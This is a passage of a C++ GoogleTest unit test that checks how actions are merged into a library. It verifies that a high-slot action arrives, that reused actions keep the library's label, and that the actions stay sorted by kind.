        return std::count_if(c.actions.cbegin(), c.actions.cend(), [&](const ActionItem &a) { return a.label == label; });
    };
    // This action sat in slot 999, far behind the eight that the folder keeps, and must have
    // reached the library all the same.
    EXPECT_EQ(labelled(QStringLiteral("动作 999")), 1);
    EXPECT_EQ(labelled(QStringLiteral("t")), 1);
    // The reused action keeps the library's label, so the file's "copy" must not turn up.
    EXPECT_EQ(labelled(QStringLiteral("copy")), 0);
    // Still sorted by kind, the new ones after the library's own of each kind.
    EXPECT_TRUE(std::is_sorted(c.actions.cbegin(), c.actions.cend(), [](const ActionItem &a, const ActionItem &b) {
        // Strictly less, as is_sorted requires: neighbours of the same kind count as being in
        // order.
        return a.type.displayOrder() < b.type.displayOrder();
    }));
}
